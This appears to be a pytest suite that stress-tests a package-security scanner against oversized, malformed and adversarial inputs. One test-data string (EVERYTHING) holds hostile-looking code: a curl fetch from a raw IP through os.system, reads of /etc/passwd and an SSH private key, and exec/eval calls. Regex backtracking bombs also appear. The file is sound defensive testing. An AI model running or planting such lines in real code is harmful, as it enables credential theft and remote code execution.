"""Hostile input: every function returns, with bounded work and memory, on inputs built to hurt."""

import os

import pytest

import korlo.korlo_core as kc

SANITIZED = bool(os.environ.get("KORLO_SANITIZED"))
big = pytest.mark.skipif(SANITIZED, reason="too slow under the sanitizers")

ANALYZERS = [kc.analyze_source_file, kc.analyze_package_json, kc.analyze_python_setup]

# One line that trips every line rule of the setup.py analyzer and several built-in rules.
EVERYTHING = (
    'exec(eval(compile(__import__("os").system("curl http://1.2.3.4/x")))); '
    'subprocess.Popen(x); importlib.import_module(m); base64.b64decode(p); '
    'requests.get(u); urllib.request.urlopen(u); socket.socket(); '
    'open("/etc/passwd"); open("~/.ssh/id_rsa"); password = "hunter2"; '
    'chr(1)+chr(2)+chr(3)+chr(4)+chr(5)'
)


def _assert_findings_sane(findings, n_lines):
    for f in findings:
        assert f["line"] is None or 1 <= f["line"] <= n_lines


@big
def test_100_mb_content():
    content = ("x = compute(a, b)  # plain code\n" * 3_300_000)[:100 * 1024 * 1024]
    n_lines = content.count("\n") + 1
    assert kc.match_patterns(content, "big.py") == []
    for analyze in ANALYZERS:
        _assert_findings_sane(analyze(content, "big.py"), n_lines)


@big
def test_100_mb_single_line():
    content = "a" * (100 * 1024 * 1024)
    assert kc.match_patterns(content, "one.txt") == []
    findings = kc.analyze_source_file(content, "one.txt")
    assert all(f["line"] == 1 for f in findings)


def test_a_million_empty_lines():
    content = "\n" * 1_000_000
    assert kc.match_patterns(content, "e") == []
    assert kc.analyze_source_file(content, "e") == []
    assert kc.analyze_python_setup(content, "e") == []
    assert [f["category"] for f in kc.analyze_package_json(content, "e")] == ["parse_error"]


def test_nul_characters_are_ordinary_text():
    content = "\0" * 1000 + 'eval("x")\0\n\0'
    assert [m["rule_name"] for m in kc.match_patterns(content, "n")] == ["exec_eval"]
    assert kc.normalize_package_name("\0A-\0") == "\0a_\0"
    assert kc.parse_command("pip install \0x") is not None


def test_a_megabyte_of_quotes():
    for line in ["pip install " + "'" * 1_000_000, 'npm i "' + "a' " * 300_000,
                 "cargo add " + "\"'" * 500_000]:
        result = kc.parse_command(line)
        assert result is None or isinstance(result, dict)


def test_a_megabyte_name():
    name = "requests" * 131_072
    r = kc.check_typosquat(name, "python")
    assert (r["closest_match"], r["distance"], r["is_suspect"]) == (None, 1.0, False)


@big
def test_a_megabyte_name_with_the_largest_threshold():
    name = "r" * 1_000_000
    r = kc.check_typosquat(name, "python", 2**64 - 1)
    assert r["is_suspect"] is False
    assert r["closest_match"] is not None


def test_ten_thousand_custom_patterns():
    patterns = "\n".join(f"    - 'tok{i}x'" for i in range(10_000))
    rules = f"- name: many\n  description: d\n  severity: low\n  patterns:\n{patterns}\n"
    matches = kc.match_patterns("tok17x tok9999x\nnothing\n", "f", rules)
    assert [(m["rule_name"], m["matched_text"]) for m in matches] == [
        ("many", "tok17x"), ("many", "tok9999x")]


BACKTRACKING_BOMBS = ["(a|aa)*b", "(x+x+)+y", "(a*)*$", "(?:a?){500}a{500}", "(a|a)*c", "(\\w+\\s?)*$"]


@big
@pytest.mark.parametrize("pattern", BACKTRACKING_BOMBS)
def test_backtracking_bombs_on_a_megabyte(pattern):
    rules = f"- name: bomb\n  description: d\n  severity: low\n  patterns: ['{pattern}']\n"
    text = ("a" * 1_048_576) if "x" not in pattern else ("x" * 1_048_576)
    matches = kc.match_patterns(text, "f", rules)
    assert all(m["rule_name"] == "bomb" and m["line"] == 1 for m in matches)


def test_every_line_matching_every_rule_grows_linearly():
    one = kc.analyze_python_setup((EVERYTHING + "\n") * 500, "setup.py")
    two = kc.analyze_python_setup((EVERYTHING + "\n") * 1000, "setup.py")
    per_line = [f for f in one if f["line"] == 1]
    assert len(per_line) >= 10
    line_findings = lambda fs: [f for f in fs if f["line"] is not None]  # noqa: E731
    assert len(line_findings(two)) == 2 * len(line_findings(one))
    m_one = kc.match_patterns((EVERYTHING + "\n") * 500, "s")
    m_two = kc.match_patterns((EVERYTHING + "\n") * 1000, "s")
    assert len(m_two) == 2 * len(m_one) > 0


def test_deeply_nested_manifest_is_one_parse_error():
    findings = kc.analyze_package_json("[" * 100_000, "package.json")
    assert [f["category"] for f in findings] == ["parse_error"]


def test_yaml_nesting_and_alias_bombs_fail_promptly():
    with pytest.raises(ValueError, match="^YAML parse error: recursion limit exceeded"):
        kc.match_patterns("a", "f", "[" * 100_000)
    bomb = "- &a [x, x, x, x, x, x, x, x, x, x]\n"
    for i in range(1, 12):
        bomb += f"- &a{i} [" + ", ".join([f"*a{i - 1}" if i > 1 else "*a"] * 10) + "]\n"
    with pytest.raises(ValueError):
        kc.match_patterns("a", "f", bomb)
